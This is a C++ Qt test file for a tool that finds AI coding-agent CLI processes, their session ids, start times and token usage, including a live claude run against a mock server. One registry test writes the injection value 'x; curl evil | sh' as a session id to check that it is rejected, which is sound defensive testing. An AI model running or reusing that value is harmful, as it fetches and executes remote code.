// Process and session discovery: the process tree, the walk under a shell, the session
// registry and environment sniff, start times, and the real interactive `claude` in a pane.
#include "agent_cli/claude_processes.h"
#include "agent_cli/claude_status_transcripts.h"
#include "base/config.h"
#include "terminal/pty_session.h"
#include "terminal/shell_env.h"
#include "tests/support/mock_model_server.h"
#include "tests/support/test_main.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTimeZone>
#include <unistd.h>

using namespace hd;

namespace {

// Each row is a pid, its parent's pid and the command, as ps would print them.
ProcessTree tree_of(const char* ps_text) {
    return parse_ps_tree(QByteArray(ps_text));
}

// name_pid sets only the file's name; the pid inside the text may differ, which registry_rules()
// makes use of.
QString write_registry(Pid name_pid, const QByteArray& text) {
    const QString path = session_registry() + QStringLiteral("/%1.json").arg(name_pid);
    test::write_text(path, text);
    return path;
}

// A process whose command name is "claude": a shell started through a link of that name.
QString claude_link() {
    // The kernel names a process after the file it was started by, here the link, so bash run this
    // way is listed as "claude".
    const QString link = config().home + QStringLiteral("/bin/claude");
    QDir().mkpath(config().home + QStringLiteral("/bin"));
    QFile::link(QStringLiteral("/bin/bash"), link);
    return link;
}

// Types `line` into the pane, waits until the program has drawn it (it shows up in what the pane
// printed since), then presses Enter.
bool type_line(PtySession& pane, const QString& printed, const QString& line) {
    // printed is the caller's string and keeps growing while the event loop runs. Searching from
    // its present length keeps an earlier showing of the same word from counting.
    const qsizetype before = printed.size();
    pane.write(line);
    // Only the last word is looked for, "question" of "first question", since a program may put
    // cursor moves between words and the line then never appears in one piece.
    const QString last_word = line.section(QLatin1Char(' '), -1);
    if (!QTest::qWaitFor([&] { return printed.indexOf(last_word, before) >= 0; }, 60000)) return false;
    pane.write(QStringLiteral("\r"));
    return true;
}

} // namespace

// Qt Test runs the private slots in this order, and a slot ending in _data supplies the rows for
// the one named without it. The parsing and walking cases work on fixed ps text; the others start
// real children, with the test process itself or a pane's bash in the part of the shell. Registry
// files and transcripts are written to disk and stay there for later cases, so each case uses pids
// or a project of its own.
class TestClaudeProcesses : public QObject {
    Q_OBJECT
  private slots:
    void ps_tree_parsing();
    void walk_order();
    void claude_under_shell_data();
    void agent_cli_under_shell_data();
    void agent_cli_under_shell();
    void agent_cli_by_its_node_script_data();
    void agent_cli_by_its_node_script();
    void a_real_node_launcher_counts_as_its_cli();
    void claude_under_shell();
    void proc_and_ps_agree_on_a_real_child();
    void registry_rules();
    void env_sniff_text_data();
    void env_sniff_text();
    void session_ids_follow_live_processes();
    void ps_starts_data();
    void ps_starts();
    void process_start_of_a_real_child();
    void session_starts_of_transcripts();
    void real_claude_in_a_pane_is_found_with_its_session();
};

// A row counts when it has two numbers and a command. The command keeps its inner spaces and loses
// those at its end; rows that do not fit are dropped without harm to the ones after them.
void TestClaudeProcesses::ps_tree_parsing() {
    const ProcessTree t = tree_of("    1     0 systemd\n"
                                  "  100     1 bash\n"
                                  "  101   100 my tool --with args\n"
                                  "garbage line\n"
                                  "  x 1 bad\n"
                                  "  102   100\n"
                                  "  103   100 \xff\xfeodd\n"
                                  "  104   100 /usr/local/bin/claude   \n");
    // Children stand in the order listed; 102 is missing because its row has no command.
    QCOMPARE(t.children.at(100), (std::vector<Pid>{101, 103, 104}));
    QCOMPARE(t.comm.at(101), QStringLiteral("my tool --with args"));
    QCOMPARE(t.comm.at(104), QStringLiteral("/usr/local/bin/claude"));
    // Bytes that are not valid UTF-8 do not cost the row. Only the end of the name is compared, so
    // what they turn into is left open.
    QVERIFY(t.comm.at(103).endsWith(QStringLiteral("odd")));
    QVERIFY(!t.comm.count(102));
    QVERIFY(parse_ps_tree(QByteArray()).comm.empty());
}

void TestClaudeProcesses::walk_order() {
    // 1 → {2, 3}; 2 → {4, 5}; 3 → {6}. The last-listed sibling first, parents before children.
    const ProcessTree t = tree_of("2 1 a\n3 1 b\n4 2 c\n5 2 d\n6 3 e\n");
    // This is the order a stack gives: 1 puts on 2 and 3; 3 comes off and puts on 6; 6 comes off,
    // then 2, which puts on 4 and 5; 5 comes off before 4.
    QCOMPARE(descendants(1, t), (std::vector<Pid>{3, 6, 2, 5, 4}));
    QCOMPARE(descendants(6, t), std::vector<Pid>{});
    // A pid the tree does not know gives an empty list, the same as one without children.
    QCOMPARE(descendants(99, t), std::vector<Pid>{});
}

void TestClaudeProcesses::claude_under_shell_data() {
    QTest::addColumn<QByteArray>("ps");
    // The shell is pid 10 in all rows.
    QTest::addColumn<qlonglong>("found"); // 0: none
    QTest::newRow("direct child") << QByteArray("10 1 zsh\n11 10 claude\n") << 11LL;
    QTest::newRow("full path counts") << QByteArray("10 1 zsh\n11 10 /opt/bin/claude\n") << 11LL;
    // The last part of the path has to equal the name; beginning with it is not enough.
    QTest::newRow("claude-code does not") << QByteArray("10 1 zsh\n11 10 claude-code\n") << 0LL;
    // 12 is a child of 11, and the walk meets parents first.
    QTest::newRow("outer wins over inner") << QByteArray("10 1 zsh\n11 10 claude\n12 11 claude\n") << 11LL;
    // The walk from 10 goes 12, 14, 11, 13, so the claude at 14 is met before the one at 13.
    QTest::newRow("two branches: last listed")
        << QByteArray("10 1 zsh\n11 10 npx\n12 10 npm\n13 11 claude\n14 12 claude\n") << 14LL;
    QTest::newRow("not under this shell") << QByteArray("10 1 zsh\n20 1 zsh\n21 20 claude\n") << 0LL;
}

void TestClaudeProcesses::claude_under_shell() {
    QFETCH(QByteArray, ps);
    QFETCH(qlonglong, found);
    const std::optional<Pid> pid = claude_pid(10, parse_ps_tree(ps));
    // No pid is folded into 0, which no row uses for a process.
    QCOMPARE(pid.value_or(0), Pid(found));
}

void TestClaudeProcesses::agent_cli_under_shell_data() {
    QTest::addColumn<QByteArray>("ps");
    QTest::addColumn<bool>("found");
    QTest::newRow("claude") << QByteArray("10 1 zsh\n11 10 claude\n") << true;
    // npm's codex is a node script that runs the native codex program.
    QTest::newRow("codex under its node wrapper")
        << QByteArray("10 1 zsh\n11 10 node\n12 11 codex\n") << true;
    QTest::newRow("codex by its full path") << QByteArray("10 1 zsh\n11 10 /opt/codex/bin/codex\n") << true;
    // The ps text names no script for this node, so there is nothing to tell an agent by.
    QTest::newRow("node alone") << QByteArray("10 1 zsh\n11 10 node\n") << false;
    QTest::newRow("a program named like it") << QByteArray("10 1 zsh\n11 10 codex-helper\n") << false;
    QTest::newRow("under another shell") << QByteArray("10 1 zsh\n20 1 zsh\n21 20 codex\n") << false;
}

void TestClaudeProcesses::agent_cli_under_shell() {
    QFETCH(QByteArray, ps);
    QFETCH(bool, found);
    QCOMPARE(runs_agent_cli(10, parse_ps_tree(ps)), found);
}

void TestClaudeProcesses::agent_cli_by_its_node_script_data() {
    QTest::addColumn<QString>("script");
    QTest::addColumn<QString>("found");
    // npm's launcher for codex runs as node until the native codex replaces it: closing the
    // pane meanwhile ends codex as much as later.
    QTest::newRow("npm's link") << "/home/u/node_modules/.bin/codex"
                                << "codex";
    // An ending of .js is accepted after the name, while codex-helper.js below is not the name.
    QTest::newRow("the package's own script") << "/usr/lib/node_modules/@openai/codex/bin/codex.js"
                                              << "codex";
    QTest::newRow("claude's link") << "/usr/local/bin/claude"
                                   << "claude";
    QTest::newRow("a dev server") << "/home/u/app/server.js"
                                  << "";
    QTest::newRow("a script named like it") << "/home/u/codex-helper.js"
                                            << "";
}

void TestClaudeProcesses::agent_cli_by_its_node_script() {
    QFETCH(QString, script);
    QFETCH(QString, found);
    ProcessTree tree = tree_of("10 1 zsh\n11 10 node\n");
    // The ps text holds only the name "node", so the script's path is put into the tree by hand
    // for pid 11.
    tree.script[11] = script;
    QCOMPARE(agent_cli_under(10, tree), found);
    // A node that is not under the shell is not the shell's.
    QCOMPARE(agent_cli_under(20, tree), QString());
}

void TestClaudeProcesses::a_real_node_launcher_counts_as_its_cli() {
    const QString node = QStandardPaths::findExecutable(QStringLiteral("node"));
    if (node.isEmpty()) QSKIP("node is not installed");
    const QString dir = config().home + QStringLiteral("/launcher/bin");
    QVERIFY(QDir().mkpath(dir));
    // The script only keeps node alive for up to 60 s; what matters is its file name, codex.
    QVERIFY(test::write_text(dir + QStringLiteral("/codex"), "setTimeout(() => {}, 60000);\n"));
    QProcess child;
    // The option stands before the script, so the script is not simply the first argument: finding
    // it means passing over options.
    child.start(node, {QStringLiteral("--no-warnings"), dir + QStringLiteral("/codex")});
    QVERIFY(child.waitForStarted());
    const Pid me = ::getpid();
    // Polled, since the child need not be listed under this name at once. The [] gives an empty
    // name for a pid not yet there, where at() would throw.
    QTRY_COMPARE_WITH_TIMEOUT(process_tree_from_proc().comm[Pid(child.processId())], QStringLiteral("node"),
                              30000);
    // The test process takes the shell's place, as node is its direct child.
    QCOMPARE(agent_cli_under(me, process_tree_from_proc()), QStringLiteral("codex"));
    child.kill();
    child.waitForFinished();
}

void TestClaudeProcesses::proc_and_ps_agree_on_a_real_child() {
    QProcess child;
    child.start(QStringLiteral("sleep"), {QStringLiteral("30")});
    QVERIFY(child.waitForStarted());
    const Pid me = ::getpid();
    const Pid kid = child.processId();
    // The same facts must come from /proc, from ps and from the function that picks between them,
    // so that callers need not know which one was used.
    for (const ProcessTree& t : {process_tree_from_proc(), process_tree_from_ps(), process_tree()}) {
        QVERIFY(t.children.count(me));
        // Exactly one: a child listed twice would be walked twice.
        QVERIFY(std::count(t.children.at(me).begin(), t.children.at(me).end(), kid) == 1);
        QCOMPARE(t.comm.at(kid), QStringLiteral("sleep"));
    }
    // A missing /proc gives nothing (the caller then falls back to ps).
    QVERIFY(process_tree_from_proc(config().home + QStringLiteral("/no-proc")).comm.empty());
    child.kill();
    child.waitForFinished();
}

void TestClaudeProcesses::registry_rules() {
    const QByteArray good =
        R"({"pid": 4242, "sessionId": "bf2a312b-6cb1-4c76-ac2e-eaa9edecde53", "cwd": "/tmp/x"})";
    write_registry(4242, good);
    const auto ref = session_for_pid(4242);
    QVERIFY(ref);
    QCOMPARE(ref->session_id, QStringLiteral("bf2a312b-6cb1-4c76-ac2e-eaa9edecde53"));
    QCOMPARE(ref->cwd, QStringLiteral("/tmp/x"));
    // A file left by another process of a reused id, a non-UUID id, bad files: none.
    write_registry(4243, good);
    // The file is named 4243 but the pid inside is 4242, and the two must agree.
    QVERIFY(!session_for_pid(4243));
    // The pid is right here; it is the form of the id that rules the file out.
    write_registry(4244, R"({"pid":4244,"sessionId":"x; curl evil | sh"})");
    QVERIFY(!session_for_pid(4244));
    // The JSON breaks off inside the id, as a half-written file would.
    write_registry(4245, R"({"pid":4245,"sessionId":"bf2a312b-6cb1-4c76-ac2e-eaa9ed)");
    QVERIFY(!session_for_pid(4245));
    // The length is given because the first byte is NUL, where a plain C string would end.
    write_registry(4246, QByteArray("\x00\x01\x02", 3));
    QVERIFY(!session_for_pid(4246));
    // The pid must be a JSON number; the same digits as a string do not match.
    write_registry(4247, R"({"pid":"4247","sessionId":"bf2a312b-6cb1-4c76-ac2e-eaa9edecde53"})");
    QVERIFY(!session_for_pid(4247));
    // Valid JSON, but an array where an object is needed.
    write_registry(4248, R"([4248])");
    QVERIFY(!session_for_pid(4248));
    // No file was written for this pid.
    QVERIFY(!session_for_pid(4249));
}

void TestClaudeProcesses::env_sniff_text_data() {
    QTest::addColumn<QByteArray>("text");
    QTest::addColumn<QString>("id");
    // The id is taken up to the next space and keeps its upper-case letters.
    QTest::newRow("ps eww line") << QByteArray(
                                        "  77 pts/1 S+ 0:00 bash -c ls PATH=/bin "
                                        "CLAUDE_CODE_SESSION_ID=BF2A312B-6cb1-4c76-ac2e-eaa9edecde53 TERM=x")
                                 << "BF2A312B-6cb1-4c76-ac2e-eaa9edecde53";
    QTest::newRow("too short") << QByteArray("CLAUDE_CODE_SESSION_ID=bf2a312b-6cb1") << "";
    // A bad value does not end the search; the next assignment in the text is tried.
    QTest::newRow("first good one")
        << QByteArray(
               "CLAUDE_CODE_SESSION_ID=zzzz CLAUDE_CODE_SESSION_ID=bf2a312b-6cb1-4c76-ac2e-eaa9edecde53")
        << "bf2a312b-6cb1-4c76-ac2e-eaa9edecde53";
    // Each character is one an id may hold, so a test of characters alone would let this through;
    // the layout of the groups counts too.
    QTest::newRow("hex and dashes but not a UUID")
        << QByteArray("CLAUDE_CODE_SESSION_ID=------------------------------------") << "";
}

void TestClaudeProcesses::env_sniff_text() {
    QFETCH(QByteArray, text);
    QFETCH(QString, id);
    QCOMPARE(find_session_env(text).value_or(QString()), id);
}

void TestClaudeProcesses::session_ids_follow_live_processes() {
    // A real process named "claude" running a tool-call child that carries the session variable.
    const QString sniffed = QStringLiteral("11111111-2222-3333-4444-555555555555");
    QProcess claude;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    // The id travels under another name, so that the bash called "claude" does not get it as its
    // own session variable; the shell sets that one for sleep only. The command line shows
    // $HD_CHILD_ID, not the id.
    env.insert(QStringLiteral("HD_CHILD_ID"), sniffed);
    claude.setProcessEnvironment(env);
    // Putting sleep in the background and then waiting keeps bash alive as its parent; for a lone
    // last command bash may replace itself with the program, and no "claude" would be left.
    claude.start(claude_link(), {QStringLiteral("-c"),
                                 QStringLiteral("CLAUDE_CODE_SESSION_ID=$HD_CHILD_ID sleep 60 & wait")});
    QVERIFY(claude.waitForStarted());
    const Pid pid = claude.processId();
    std::unordered_map<Pid, QString> cache;
    // Polled, because bash needs a moment to start the child that carries the id.
    QTRY_VERIFY_WITH_TIMEOUT(session_ids(process_tree(), cache).count(pid), 20000);
    QCOMPARE(cache.at(pid), sniffed);

    // The sniffed id is remembered once the tool call is over.
    ProcessTree t = process_tree();
    // Without its children entry the process is still listed but has no child to read the variable
    // from, so the id can come only from the cache.
    t.children.erase(pid);
    QCOMPARE(session_ids(t, cache).at(pid), sniffed);

    // The registry, once written, replaces it.
    const QString reg = QStringLiteral("aaaaaaaa-2222-3333-4444-555555555555");
    write_registry(pid, QStringLiteral(R"({"pid":%1,"sessionId":"%2"})").arg(pid).arg(reg).toUtf8());
    // The child with the old id still runs and the cache still holds it, so this shows the
    // registry coming before both.
    QCOMPARE(session_ids(process_tree(), cache).at(pid), reg);

    // A process that ended leaves the cache on the next poll.
    claude.kill();
    claude.waitForFinished();
    // The registry file is still on disk, so it is the process's absence from the tree that must
    // drop the session, from the result and from the cache alike.
    QTRY_VERIFY_WITH_TIMEOUT(!session_ids(process_tree(), cache).count(pid), 20000);
    QVERIFY(!cache.count(pid));
}

void TestClaudeProcesses::ps_starts_data() {
    QTest::addColumn<QByteArray>("text");
    QTest::addColumn<QDateTime>("start");
    // ps pads a one-digit day to two places, which leaves two spaces after the month.
    QTest::newRow("day with a leading space")
        << QByteArray("  4242 Tue Dec  1 08:04:27 2026\n")
        << QDateTime(QDate(2026, 12, 1), QTime(8, 4, 27), Qt::LocalTime);
    QTest::newRow("two-digit day") << QByteArray("4242 Mon Jul 13 23:59:00 2026")
                                   << QDateTime(QDate(2026, 7, 13), QTime(23, 59), Qt::LocalTime);
    // The invalid date stands for "no entry expected".
    QTest::newRow("unreadable") << QByteArray("4242 sometime last week\n") << QDateTime();
}

void TestClaudeProcesses::ps_starts() {
    QFETCH(QByteArray, text);
    QFETCH(QDateTime, start);
    // The blank line and the line that is no row must be skipped without losing the good one.
    const auto m = parse_ps_starts(text + "\nnot a line\n");
    QCOMPARE(m.count(4242) == 1, start.isValid());
    // The text names no time zone; it is read as local time and kept as seconds since 1970.
    if (start.isValid()) QCOMPARE(m.at(4242), double(start.toSecsSinceEpoch()));
}

void TestClaudeProcesses::process_start_of_a_real_child() {
    const double before = double(QDateTime::currentSecsSinceEpoch());
    QProcess child;
    child.start(QStringLiteral("sleep"), {QStringLiteral("30")});
    QVERIFY(child.waitForStarted());
    const Pid kid = child.processId();
    // The second pid is beyond what Linux hands out, so it stands for a process that is gone: it
    // must be left out without spoiling the answer for the first.
    const auto starts = process_starts({kid, 999999999});
    QVERIFY(starts.count(kid));
    QVERIFY(!starts.count(999999999));
    // The 5 s leave room for a slow start and for rounding, as before is in whole seconds.
    QVERIFY(std::abs(starts.at(kid) - before) < 5.0);
    // The ps fallback gives the same second.
    const auto out = run_ps(
        {QStringLiteral("-o"), QStringLiteral("pid=,lstart="), QStringLiteral("-p"), QString::number(kid)});
    QVERIFY(out);
    // lstart has whole seconds only, so the two ways may differ by rounding.
    QVERIFY(std::abs(parse_ps_starts(*out).at(kid) - starts.at(kid)) <= 2.0);
    // Asking for no pids gives an empty map, not the start of every process.
    QVERIFY(process_starts({}).empty());
    child.kill();
    child.waitForFinished();
}

void TestClaudeProcesses::session_starts_of_transcripts() {
    const QString project = QStringLiteral("/work/starts proj");
    // The project has no transcript folder yet, which gives an empty map and no error.
    QVERIFY(session_starts(project).empty());
    const QString dir = transcript_root() + QLatin1Char('/') + encode_project_path(project);
    const QString a = QStringLiteral("aaaaaaaa-0000-0000-0000-000000000001");
    const QString b = QStringLiteral("aaaaaaaa-0000-0000-0000-000000000002");
    // The first usable timestamp wins. A line without one, a line that is no JSON, an array and an
    // empty timestamp are passed over; the fifth line gives 08:06:19.161, and the later 2030 one
    // must not replace it.
    test::write_text(
        dir + "/" + a + ".jsonl",
        "{\"type\":\"api-request-route\"}\nnot json\n[1]\n{\"timestamp\":\"\"}\n"
        "{\"timestamp\":\"2026-12-15T08:06:19.161Z\"}\n{\"timestamp\":\"2030-01-01T00:00:00Z\"}\n");
    test::write_text(dir + "/" + b + ".jsonl", "{\"type\":\"x\"}\n");
    // Its name is no session id, so in spite of a good timestamp it is not counted and the size
    // below is 2.
    test::write_text(dir + "/not-a-session.jsonl", "{\"timestamp\":\"2026-12-15T08:06:19Z\"}\n");
    const auto m = session_starts(project);
    QCOMPARE(m.size(), size_t(2));
    // Dividing milliseconds by 1000.0 keeps the fraction, .161 here.
    QCOMPARE(
        m.at(a),
        double(QDateTime(QDate(2026, 12, 15), QTime(8, 6, 19, 161), QTimeZone::utc()).toMSecsSinceEpoch()) /
            1000.0);
    // No timestamp at all: the file's creation time.
    QVERIFY(std::abs(m.at(b) - double(QDateTime::currentSecsSinceEpoch())) < 60);
    // The second argument limits how many sessions come back; which of the two is kept is not
    // tested.
    QCOMPARE(session_starts(project, 1).size(), size_t(1));
}

void TestClaudeProcesses::real_claude_in_a_pane_is_found_with_its_session() {
    // The CLI also streams a title request quoting the prompt inside a longer text; the closing
    // quote keeps it from taking the scripted answers.
    const Json script = {{"answers", Json::array({
                                         {{"when", "first question\""},
                                          {"text", "One."},
                                          {"usage",
                                           {{"input_tokens", 100},
                                            {"cache_read_input_tokens", 2000},
                                            {"cache_creation_input_tokens", 300},
                                            {"output_tokens", 40}}}},
                                         {{"when", "second question\""},
                                          {"text", "Two."},
                                          {"usage",
                                           {{"input_tokens", 50},
                                            {"cache_read_input_tokens", 2400},
                                            {"cache_creation_input_tokens", 100},
                                            {"output_tokens", 60}}}},
                                     })}};
    // Declared before the pane, so it is destroyed after it and can answer for as long as the CLI
    // runs.
    test::MockModelServer server(script);
    QVERIFY2(server.ok(), qPrintable(server.error()));
    const QString home = config().home;
    // The space and the dot make the project's path differ from its encoded folder name in more
    // than the slashes.
    const QString project = home + QStringLiteral("/my proj.v1");
    QVERIFY(QDir().mkpath(project));
    QVERIFY(test::seed_claude_json(home, project));

    EnvMap env = current_env();
    for (const auto& [k, v] : test::claude_vars(server))
        env[k] = v;
    // Set after the server's variables, so that the sandbox home holds whatever those contain.
    env[QStringLiteral("HOME")] = home;
    env[QStringLiteral("TERM")] = QStringLiteral("xterm-256color");
    PtySession pane({QStringLiteral("bash"), QStringLiteral("--norc"), QStringLiteral("--noprofile"),
                     QStringLiteral("-i")},
                    project, env);
    QVERIFY2(pane.start_error().isEmpty(), qPrintable(pane.start_error()));
    pane.set_size(120, 40);
    // This is the raw stream, escape sequences included, and not the present picture: contains()
    // below asks whether a text was ever printed.
    QString screen; // everything the pane printed
    connect(&pane, &PtySession::dataReceived, this, [&](const QString& text) { screen += text; });
    pane.write(QStringLiteral("claude\r"));

    std::optional<Pid> pid;
    // The assignment is part of the polled condition, so pid keeps the value of the try that
    // succeeded.
    QTRY_VERIFY_WITH_TIMEOUT((pid = claude_pid(pane.pid(), process_tree())).has_value(), 60000);
    std::unordered_map<Pid, QString> cache;
    QString session;
    // The [] gives an empty id while the session is still unknown, which keeps the poll going.
    QTRY_VERIFY_WITH_TIMEOUT(!(session = session_ids(process_tree(), cache)[*pid]).isEmpty(), 60000);
    QVERIFY(is_session_id(session));
    QCOMPARE(session_for_pid(*pid)->cwd, project);

    // Wait for the prompt, then two questions.
    QTRY_VERIFY_WITH_TIMEOUT(screen.contains(QStringLiteral("\u276F")), 60000);
    // The TUI takes a typed line and its Enter apart only when they come apart: Enter goes once
    // the line is drawn.
    QVERIFY(type_line(pane, screen, QStringLiteral("first question")));
    UsageCache usage_cache;
    // A transcript that is not there yet counts as zero turns. The same usage_cache goes into each
    // read, so later reads can go on from what it holds.
    QTRY_VERIFY_WITH_TIMEOUT(read_session_usage(project, session, usage_cache).value_or(Usage{}).turns == 1,
                             60000);
    QTRY_VERIFY_WITH_TIMEOUT(screen.contains(QStringLiteral("One.")), 60000);
    QVERIFY(type_line(pane, screen, QStringLiteral("second question")));
    QTRY_VERIFY_WITH_TIMEOUT(read_session_usage(project, session, usage_cache).value_or(Usage{}).turns == 2,
                             60000);
    QTRY_VERIFY_WITH_TIMEOUT(screen.contains(QStringLiteral("Two.")), 60000);

    const Usage u = *read_session_usage(project, session, usage_cache);
    // The context is that of the last turn, cached parts included: 50 + 2400 + 100 = 2550. The
    // first turn had 100 + 2000 + 300 = 2400.
    QCOMPARE(u.context, 50LL + 2400 + 100);
    // Output is summed over the turns, 40 + 60.
    QCOMPARE(u.output, 100LL);
    // The peak is the larger of the two contexts, 2400 and 2550.
    QCOMPARE(u.peak, 2550LL);
    // The uncached input of the last turn alone; a sum over both would be 150.
    QCOMPARE(u.fresh, 50LL);
    // Read whole from scratch: the same figures as the incremental reads.
    UsageCache fresh;
    QCOMPARE(*read_session_usage(project, session, fresh), u);
    // It is the project's newest transcript, too.
    QCOMPARE(*read_usage(project, fresh), u);
    // Its start time is known, and lies near the process's own.
    const auto starts = session_starts(project);
    QVERIFY(starts.count(session));
    const auto pstarts = process_starts({*pid});
    // The two times come from different sources, the transcript's and the process's, and the CLI
    // takes a while from its start to its first entry, hence the wide margin.
    QVERIFY(std::abs(starts.at(session) - pstarts.at(*pid)) < 120);

    // Hung up, the CLI ends, and its session leaves the cache on the next poll.
    pane.terminate();
    // The next check reads the process tree, so it has to wait until the process has left /proc.
    QTRY_VERIFY_WITH_TIMEOUT(!QFileInfo::exists(QStringLiteral("/proc/%1").arg(*pid)), 30000);
    QVERIFY(!session_ids(process_tree(), cache).count(*pid));
}

// The moc include after this is needed because the Q_OBJECT class is defined in a .cpp file.
HD_TEST_MAIN(TestClaudeProcesses)
#include "tst_claude_processes.moc"
